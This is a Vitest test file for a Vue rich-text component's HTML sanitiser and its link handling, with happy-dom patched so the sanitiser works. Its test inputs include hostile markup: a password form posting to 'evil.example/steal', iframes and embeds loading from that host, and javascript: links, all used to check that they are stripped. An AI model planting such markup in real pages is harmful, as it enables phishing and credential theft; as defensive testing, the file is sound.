import { mount, type VueWrapper } from '@vue/test-utils';
import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
import RichText from '../src/components/RichText.vue';
import { installPlatform } from '../src/platform';
import { createFakePlatform, type FakePlatform } from '../src/platform/fake';

// Two ways happy-dom differs from a browser break the sanitiser, which then lets everything through:
// the node name read from Node's own getter is empty for every element, and its NodeIterator stops
// once the node it stands on is removed. Both are put right before the sanitiser loads, as it keeps
// the methods it finds then.
vi.hoisted(() => {
  const nodeName = Object.getOwnPropertyDescriptor(Node.prototype, 'nodeName')!.get!;
  Object.defineProperty(Node.prototype, 'nodeName', {
    configurable: true,
    get(this: Node) {
      for (let at = Object.getPrototypeOf(this); at && at !== Node.prototype; at = Object.getPrototypeOf(at)) {
        const own = Object.getOwnPropertyDescriptor(at, 'nodeName')?.get;
        if (own) return own.call(this);
      }
      return nodeName.call(this);
    },
  });

  // Steps on from where the removed node stood, as a browser's iterator does. The sanitiser walks
  // a template's document, whose class is not this window's Document.
  let owner = Object.getPrototypeOf(document.createElement('template').content.ownerDocument);
  while (!Object.hasOwn(owner, 'createNodeIterator')) owner = Object.getPrototypeOf(owner);
  owner.createNodeIterator = function (root: Node, whatToShow = 0xffffffff) {
    const following = (node: Node): Node | null => {
      if (node.firstChild) return node.firstChild;
      for (let at: Node | null = node; at && at !== root; at = at.parentNode) if (at.nextSibling) return at.nextSibling;
      return null;
    };
    const preceding = (node: Node): Node => {
      let at = node.previousSibling;
      if (!at) return node.parentNode!;
      while (at.lastChild) at = at.lastChild;
      return at;
    };
    let reference: Node | null = null;
    let before: Node | null = null;
    const nextNode = (): Node | null => {
      let node = reference === null ? root : following(root.contains(reference) ? reference : before!);
      while (node && !(whatToShow & (1 << (node.nodeType - 1)))) node = following(node);
      if (!node) return null;
      reference = node;
      before = node === root ? null : preceding(node);
      return node;
    };
    return { root, whatToShow, filter: null, nextNode } as unknown as NodeIterator;
  };
});

let fake: FakePlatform;
let wrapper: VueWrapper | undefined;

beforeEach(() => {
  fake = createFakePlatform();
  installPlatform(fake);
});
afterEach(() => {
  wrapper?.unmount();
  wrapper = undefined;
});

function show(html: string, inline = false): HTMLElement {
  wrapper = mount(RichText, { props: { html, inline }, attachTo: document.body });
  return wrapper.element as HTMLElement;
}

/** A click as a finger's tap gives it; false when the page's own action was prevented. */
const click = (el: Element, type = 'click') => el.dispatchEvent(new MouseEvent(type, { bubbles: true, cancelable: true, button: type === 'click' ? 0 : 1 }));

describe('hostile markup', () => {
  it.each([
    ['a style sheet', '<p>新鲜直达</p><style>.buycar__amount{display:none}</style>', 'style'],
    ['a style sheet inside svg', '<p>新鲜直达</p><svg><style>*{color:red}</style><circle r="2"></circle></svg>', 'style'],
    [
      'a form asking for a password',
      '<form action="https://evil.example/steal" method="post"><p>新鲜直达</p><input type="password" name="pw"><button>确定</button></form>',
      'form, input, button',
    ],
    ['a text area and a list', '<p>新鲜直达</p><textarea name="pw"></textarea><select><option>1</option></select>', 'textarea, select'],
    [
      'embedded pages',
      '<p>新鲜直达</p><iframe src="https://evil.example/"></iframe><object data="https://evil.example/x"></object><embed src="https://evil.example/y">',
      'iframe, object, embed',
    ],
  ])('%s is dropped and the text around it kept', (_name, html, banned) => {
    const box = show(html);
    expect(box.querySelectorAll(banned)).toHaveLength(0);
    expect(box.textContent).toContain('新鲜直达');
  });

  it('keeps the style attribute of a price line and drops a javascript: address', () => {
    const box = show('<p>运费 <span style="color:#f2402c">￥5.00</span> <a href="javascript:alert(1)">详情</a></p>', true);
    expect(box.querySelector('span span')?.getAttribute('style')).toBe('color:#f2402c');
    expect(box.querySelector('a')?.hasAttribute('href')).toBe(false);
  });
});

describe('links', () => {
  it('a tap on a link, or on what it wraps, opens its address outside the app and leaves the page where it is', () => {
    const before = location.href;
    const box = show('<p><a href="https://example.com/sale" target="_blank">去<strong>看看</strong></a> <a href="http://example.com/farm">基地</a></p>');
    const [sale, farm] = box.querySelectorAll('a');
    expect(click(sale)).toBe(false);
    expect(click(box.querySelector('strong')!)).toBe(false);
    expect(click(farm)).toBe(false);
    expect(fake.openedURLs).toEqual(['https://example.com/sale', 'https://example.com/sale', 'http://example.com/farm']);
    expect(location.href).toBe(before);
  });

  it.each([
    ['a javascript: address', 'javascript:alert(1)'],
    ['a phone number', 'tel:10086'],
    ['a mail address', 'mailto:a@example.com'],
    ['an address of this page', '/mapp/index.html'],
    ['an address without a scheme', '//evil.example/'],
    ['a data address', 'data:text/html,<p>x</p>'],
  ])('%s is neither followed nor opened', (_name, href) => {
    const box = show(`<a href="${href}">详情</a>`, true);
    expect(click(box.querySelector('a')!)).toBe(false);
    expect(fake.openedURLs).toEqual([]);
  });

  it('a middle click is held back without opening, and a tap beside a link is left alone', () => {
    const box = show('<p>新鲜直达 <a href="https://example.com/">详情</a></p>');
    expect(click(box.querySelector('a')!, 'auxclick')).toBe(false);
    expect(click(box.querySelector('p')!)).toBe(true);
    expect(fake.openedURLs).toEqual([]);
  });
});
